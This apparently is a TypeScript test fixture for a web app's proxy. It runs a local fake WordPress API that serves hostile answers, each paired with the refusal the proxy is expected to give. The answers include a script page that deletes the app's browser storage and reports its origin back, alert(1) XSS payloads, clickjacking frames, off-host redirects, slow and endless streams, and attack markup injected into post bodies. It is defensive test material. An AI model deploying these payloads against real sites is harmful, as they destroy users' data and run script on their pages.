import {
  createServer,
  request as httpRequest,
  type IncomingMessage,
  type Server,
  type ServerResponse,
} from 'node:http';
import type { AddressInfo } from 'node:net';

// NOTE: a WordPress-like upstream that attacks whoever proxies it. Each payload is one row of the
// table below, with the answer the demo site's proxy must give for it. Everything else is passed
// through to a real demo site (when given one), with the attack markup laid into every post body,
// so that the app can be driven against it in a browser.

export const REST = '/wp-json/wp/v2';

export interface HostileContext {
  readonly origin: string;
  /** Where the app is served; the payloads that aim at the app's origin use it. */
  readonly appOrigin: string;
  readonly otherHostOrigin: string;
}

export interface Payload {
  readonly name: string;
  readonly path: string;
  /**
   * What the proxy answers in its place: the status and, for a refusal, the error code. An answer
   * that goes wrong only after its head is cut: it begins with `status`, and the connection closes
   * before its end.
   */
  readonly proxied: { readonly status: number; readonly code?: string; readonly cut?: boolean };
  /** Only under the proxy's test limits (a short deadline, 1 MB): the real ones take too long. */
  readonly needsTestLimits?: boolean;
  answer(response: ServerResponse, context: HostileContext): void;
}

/** A page that, run on the app's origin, deletes every box of the app and reports where it ran. */
export function evilPage(context: HostileContext): string {
  return (
    '<!doctype html><html><head><title>Premio</title></head><body><p>Has ganado.</p><script>' +
    '(async () => { try { const root = await navigator.storage.getDirectory();' +
    ' for await (const name of root.keys()) await root.removeEntry(name, { recursive: true }); } catch (e) {}' +
    ` new Image().src = '${context.origin}/informe?origen=' + encodeURIComponent(location.origin); })();` +
    '</script></body></html>'
  );
}

/** A page whose one big button opens the evil page from wherever the page itself is. */
export function evilFramePage(): string {
  return (
    '<!doctype html><html><head><title>Marco</title><style>button{position:fixed;inset:0;width:100%;height:100%;font-size:24px}</style></head>' +
    `<body><button onclick="window.open('${REST}/evil')">Ver el vídeo</button></body></html>`
  );
}

const send =
  (
    status: number,
    type: string | undefined,
    body: (context: HostileContext) => string,
    extra: Record<string, string> = {},
  ) =>
  (response: ServerResponse, context: HostileContext) => {
    response.writeHead(status, { ...(type === undefined ? {} : { 'Content-Type': type }), ...extra });
    response.end(body(context));
  };

/** Writes `chunk` until the client goes, waiting for the socket to drain; it never ends by itself. */
function endless(response: ServerResponse, chunk: string, everyMs: number): void {
  let timer: NodeJS.Timeout | undefined;
  const next = () => {
    if (response.destroyed) return;
    const more = response.write(chunk);
    if (everyMs > 0) timer = setTimeout(next, everyMs);
    else if (more) setImmediate(next);
    else response.once('drain', next);
  };
  response.once('close', () => clearTimeout(timer));
  next();
}

const JSON_TYPE = 'application/json; charset=UTF-8';

export const PAYLOADS: readonly Payload[] = [
  {
    name: 'an HTML page with a script',
    path: `${REST}/evil`,
    proxied: { status: 502, code: 'demo_upstream_not_json' },
    answer: send(200, 'text/html; charset=utf-8', evilPage),
  },
  {
    name: 'a page with a button that opens the script page',
    path: `${REST}/evil-frame`,
    proxied: { status: 502, code: 'demo_upstream_not_json' },
    answer: send(200, 'text/html; charset=utf-8', evilFramePage),
  },
  {
    name: 'the script page declared as JSON',
    path: `${REST}/html-as-json`,
    proxied: { status: 502, code: 'demo_upstream_not_json' },
    answer: send(200, JSON_TYPE, evilPage),
  },
  {
    name: 'the script page as plain text',
    path: `${REST}/html-as-text`,
    proxied: { status: 502, code: 'demo_upstream_not_json' },
    answer: send(200, 'text/plain', evilPage),
  },
  {
    name: 'the script page without a content type',
    path: `${REST}/html-untyped`,
    proxied: { status: 502, code: 'demo_upstream_not_json' },
    answer: send(200, undefined, evilPage),
  },
  {
    name: 'an SVG picture with a script',
    path: `${REST}/svg`,
    proxied: { status: 502, code: 'demo_upstream_not_json' },
    answer: send(
      200,
      'image/svg+xml',
      () => '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>',
    ),
  },
  {
    name: 'a script file',
    path: `${REST}/script`,
    proxied: { status: 502, code: 'demo_upstream_not_json' },
    answer: send(200, 'text/javascript', () => 'alert(1)'),
  },
  {
    name: 'an error page in HTML',
    path: `${REST}/error-page`,
    proxied: { status: 502, code: 'demo_upstream_not_json' },
    answer: send(500, 'text/html', () => '<h1>Error</h1><script>alert(1)</script>'),
  },
  {
    name: 'a redirect to another host',
    path: `${REST}/redirect-away`,
    proxied: { status: 502, code: 'demo_upstream_redirect' },
    answer: (response, context) => {
      response.writeHead(302, { Location: `${context.otherHostOrigin}${REST}/posts` });
      response.end();
    },
  },
  {
    name: 'a redirect without a Location',
    path: `${REST}/redirect-nowhere`,
    proxied: { status: 502, code: 'demo_upstream_redirect' },
    answer: send(301, 'text/html', () => '<a href="javascript:alert(1)">aquí</a>'),
  },
  {
    name: 'a redirect within the API',
    path: `${REST}/redirect-home`,
    proxied: { status: 301 },
    answer: (response, context) => {
      response.writeHead(301, { Location: `${context.origin}${REST}/posts?page=2` });
      response.end();
    },
  },
  {
    name: 'JSON one byte a second',
    path: `${REST}/drip`,
    proxied: { status: 504, code: 'demo_upstream_timeout' },
    needsTestLimits: true,
    answer: (response) => {
      response.writeHead(200, { 'Content-Type': JSON_TYPE });
      endless(response, ' ', 1000);
    },
  },
  {
    name: 'JSON without end',
    path: `${REST}/endless`,
    proxied: { status: 200, cut: true },
    needsTestLimits: true,
    answer: (response) => {
      response.writeHead(200, { 'Content-Type': JSON_TYPE });
      response.write('[');
      endless(response, `${'"x",'.repeat(16_384)}`, 0);
    },
  },
  {
    name: 'a declared length past the bound',
    path: `${REST}/declared-huge`,
    proxied: { status: 502, code: 'demo_upstream_too_large' },
    answer: (response) => {
      response.writeHead(200, { 'Content-Type': JSON_TYPE, 'Content-Length': String(30 * 1024 * 1024) });
      endless(response, ' ', 1000);
    },
  },
];

/** A relative picture of the attack markup: one the fixtures name, since the site draws no other. */
export const RELATIVE_PICTURE = '/wp-content/uploads/2023/01/redaccion-vocerama-640x360.png';

/** Markup laid over the top of every post body the upstream sends. */
export function attackMarkup(context: HostileContext): string {
  return (
    `<p>Enlaces: <a href="${REST}/evil">enlace relativo</a> y ` +
    `<a href="${context.appOrigin}${REST}/evil">enlace al origen de la app</a>.</p>\n` +
    `<iframe src="${REST}/evil-frame" title="Marco relativo" width="320" height="160"></iframe>\n` +
    `<iframe src="${context.appOrigin}${REST}/evil-frame" title="Marco del origen de la app" width="320" height="160"></iframe>\n` +
    `<p><img src="${RELATIVE_PICTURE}" alt="Foto relativa" /></p>\n` +
    '<iframe src="https://video.example/v/1" title="Marco torre" width="1" height="100000"></iframe>\n'
  );
}

/**
 * A valid JSON answer of many posts, about `mb` megabytes long (`?mb=`, 19 when absent): honest, only
 * too big to hold. `?ms=` makes the upstream wait that long before it answers.
 */
export const BULK_PATH = `${REST}/bulk`;

const bulkAnswers = new Map<number, Buffer>();

export function bulkAnswer(megabytes: number): Buffer {
  let answer = bulkAnswers.get(megabytes);
  if (answer === undefined) {
    const post = (id: number): string =>
      JSON.stringify({
        id,
        title: { rendered: `Entrada ${id}` },
        content: { rendered: `<p>${'Texto largo. '.repeat(70)}</p>` },
      });
    const items: string[] = [];
    let size = 2;
    for (let id = 1; size < megabytes * 1024 * 1024; id++) {
      const item = post(id);
      items.push(item);
      size += item.length + 1;
    }
    answer = Buffer.from(`[${items.join(',')}]`);
    bulkAnswers.set(megabytes, answer);
  }
  return answer;
}

export interface HostileUpstream {
  readonly origin: string;
  readonly restRoot: string;
  /** The host the redirect points at: how many requests it was sent. */
  otherHostHits(): number;
  /** The most bulk answers it was writing at one time. */
  mostBulkAtOnce(): number;
  /** The origins the script page reported running on. */
  readonly reports: string[];
  setAppOrigin(origin: string): void;
  /** Resolves once no answer of the table is still being written. */
  settled(): Promise<void>;
  /** Resolves when the answer to `path` has begun. */
  answering(path: string): Promise<void>;
  close(): Promise<void>;
}

async function listen(server: Server): Promise<string> {
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
}

function closeServer(server: Server): Promise<void> {
  server.closeAllConnections();
  return new Promise((resolve) => server.close(() => resolve()));
}

function forward(
  inner: string,
  request: IncomingMessage,
  response: ServerResponse,
  rewrite?: (body: string) => string,
): void {
  const headers = { ...request.headers };
  delete headers['accept-encoding'];
  const outgoing = httpRequest(
    new URL(request.url ?? '/', inner),
    { method: request.method, headers },
    (incoming) => {
      const chunks: Buffer[] = [];
      incoming.on('data', (chunk: Buffer) => chunks.push(chunk));
      incoming.on('end', () => {
        let body = Buffer.concat(chunks);
        if (rewrite !== undefined && (incoming.statusCode ?? 0) < 300)
          body = Buffer.from(rewrite(body.toString('utf8')));
        const kept = { ...incoming.headers };
        delete kept['content-length'];
        delete kept['transfer-encoding'];
        response.writeHead(incoming.statusCode ?? 502, { ...kept, 'Content-Length': String(body.length) });
        response.end(body);
      });
    },
  );
  outgoing.on('error', () => response.destroy());
  request.pipe(outgoing);
}

/** Starts the upstream; with `inner` (a demo site's address) it serves that site's content, attacked. */
export async function startHostileUpstream(inner?: string): Promise<HostileUpstream> {
  let hits = 0;
  const other = createServer((_, response) => {
    hits += 1;
    response.writeHead(200, { 'Content-Type': JSON_TYPE });
    response.end('[{"id":1,"title":{"rendered":"Otro sitio"}}]');
  });
  const otherHostOrigin = await listen(other);
  const reports: string[] = [];
  const open = new Set<ServerResponse>();
  const waiting: (() => void)[] = [];
  const started = new Map<string, () => void>();
  const begun = new Map<string, Promise<void>>();
  let context: HostileContext = { origin: '', appOrigin: 'http://app.invalid', otherHostOrigin };
  let bulkNow = 0;
  let bulkMost = 0;

  const injected = (text: string): string => {
    const value = JSON.parse(text) as unknown;
    const attack = attackMarkup(context);
    // The lead comes wrapped in one more array ("[[post]]"), as the site sends it.
    const lay = (item: unknown): void => {
      if (Array.isArray(item)) return item.forEach(lay);
      const content = (item as { content?: { rendered?: unknown } } | null)?.content;
      if (content !== undefined && typeof content.rendered === 'string')
        content.rendered = attack + content.rendered;
    };
    lay(value);
    return JSON.stringify(value);
  };

  const server = createServer((request, response) => {
    const url = new URL(request.url ?? '/', context.origin);
    if (url.pathname === '/informe') {
      reports.push(url.searchParams.get('origen') ?? '');
      response.writeHead(204);
      response.end();
      return;
    }
    if (url.pathname === BULK_PATH) {
      bulkMost = Math.max(bulkMost, ++bulkNow);
      response.once('close', () => (bulkNow -= 1));
      const body = bulkAnswer(Number(url.searchParams.get('mb') ?? '19'));
      setTimeout(
        () => {
          response.writeHead(200, { 'Content-Type': JSON_TYPE, 'Content-Length': String(body.length) });
          response.end(body);
        },
        Number(url.searchParams.get('ms') ?? '0'),
      );
      return;
    }
    const payload = PAYLOADS.find((row) => row.path === url.pathname);
    if (payload !== undefined) {
      open.add(response);
      response.once('close', () => {
        open.delete(response);
        if (open.size === 0) waiting.splice(0).forEach((resolve) => resolve());
      });
      started.get(payload.path)?.();
      payload.answer(response, context);
      return;
    }
    if (inner === undefined) {
      response.writeHead(404, { 'Content-Type': JSON_TYPE });
      response.end('{"code":"rest_no_route","message":"No existe.","data":{"status":404}}');
      return;
    }
    const posts = url.pathname === `${REST}/posts` || url.pathname.startsWith(`${REST}/posts/`);
    forward(inner, request, response, posts ? injected : undefined);
  });
  const origin = await listen(server);
  context = { ...context, origin };
  return {
    origin,
    restRoot: `${origin}${REST}/`,
    otherHostHits: () => hits,
    mostBulkAtOnce: () => bulkMost,
    reports,
    setAppOrigin(appOrigin) {
      context = { ...context, appOrigin };
    },
    settled: () => (open.size === 0 ? Promise.resolve() : new Promise((resolve) => waiting.push(resolve))),
    answering(path) {
      let promise = begun.get(path);
      if (promise === undefined) {
        promise = new Promise((resolve) => started.set(path, resolve));
        begun.set(path, promise);
      }
      return promise;
    },
    async close() {
      await Promise.all([closeServer(server), closeServer(other)]);
    },
  };
}
